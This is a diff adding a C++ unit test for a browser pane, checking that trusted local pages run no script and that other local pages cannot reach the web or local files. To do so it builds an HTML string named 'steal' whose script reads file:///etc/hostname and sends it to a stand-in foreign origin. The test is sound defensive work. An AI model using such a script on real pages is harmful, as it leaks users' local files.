@@ -6,6 +6,7 @@
 #include <QElapsedTimer>
 #include <QEventLoop>
 #include <QTimer>
+#include <atomic>
 #include <filesystem>
 #include <fstream>
 #include <functional>
@@ -213,6 +214,46 @@ TEST_F(BrowserPaneTest, ANewWindowRequestCanBeCancelledOrAllowed) {
     ASSERT_TRUE(test::waitFor([&] { return pane_->popups().size() == 1; }));
     ASSERT_TRUE(pane_->popups().front());
     EXPECT_TRUE(test::waitFor([&] { return pane_->popups().front()->url().toString().toStdString() == peer_.url("/other"); }));
+}
+
+// What a page may reach: the program's own pages (in the trusted folder) show
+// the folder's and the server's images and nothing else, run no script of
+// theirs, and still answer document queries; other local pages reach neither
+// the web nor other files.
+TEST_F(BrowserPaneTest, OwnPagesRunNoScriptAndLoadOnlyTheFolderAndTheServer) {
+    std::atomic<int> probes{0}, serverImages{0};
+    peer_.server.Get("/probe", [&](const httplib::Request&, httplib::Response& res) {
+        ++probes;
+        res.set_content("x", "text/plain");
+    });
+    peer_.server.Get("/server.png", [&](const httplib::Request&, httplib::Response& res) {
+        ++serverImages;
+        res.set_content("x", "image/png");
+    });
+    const fs::path own = dir_ / "own";
+    fs::create_directories(own);
+    pane_->trustLocalFolder(own.string(), peer_.url(""));
+    // The same peer under another name is another origin: the "foreign" site.
+    const std::string foreign = "http://localhost:" + peer_.url("").substr(peer_.url("").rfind(':') + 1);
+    const std::string steal = "<script>document.title='ran';fetch('file:///etc/hostname').then(r=>r.text())"
+                              ".then(t=>fetch('" + foreign + "/probe?'+t));fetch('" + foreign + "/probe')</script>";
+    const std::string body = steal + "<img src='" + foreign + "/probe'><img src='file:///etc/hostname'>"
+                             "<img src='" + peer_.url("/server.png") + "'><b>text</b>";
+
+    std::ofstream((own / "TEMP.htm").string()) << "<html><head><title>Own</title></head><body>" << body << "</body></html>";
+    ASSERT_TRUE(load((own / "TEMP.htm").string()));
+    ASSERT_TRUE(test::waitFor([&] { return serverImages > 0; }));
+    EXPECT_EQ(pane_->locationName(), "Own");  // the page's script did not run
+    const DomDocument doc = pane_->document();  // the program's own queries still do
+    ASSERT_TRUE(doc.available);
+    EXPECT_EQ(doc.images.size(), 3u);
+
+    // A local page elsewhere runs its script but reaches nothing.
+    ASSERT_TRUE(load(writePage("saved.htm", "<html><head><title>Saved</title></head><body>" + body + "</body></html>")));
+    ASSERT_TRUE(test::waitFor([&] { return pane_->locationName() == "ran"; }));
+    test::waitFor([] { return false; }, 500);
+    EXPECT_EQ(probes, 0);
+    EXPECT_EQ(serverImages, 1);
 }
 
 }  // namespace
